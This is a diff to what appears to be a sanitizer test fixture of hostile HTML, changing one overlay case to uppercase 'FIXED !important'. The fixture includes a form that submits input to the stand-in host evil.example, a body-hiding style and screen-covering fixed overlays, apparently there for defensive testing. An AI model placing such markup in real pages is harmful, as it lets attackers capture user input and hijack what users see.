@@ -19,7 +19,7 @@ const ARTICLE = `
 <style>body { display: none }</style>
 <form action="https://evil.example"><input name="q"></form>
 <div style="position: fixed; inset: 0; z-index: 2147483647">lớp phủ</div>
-<div style="POSITION:sticky;top:0">dính</div>
+<div style="POSITION:FIXED !important;top:0">dính</div>
 <div style="position: absolute; top: 4px">đặt chỗ</div>
 `;
 
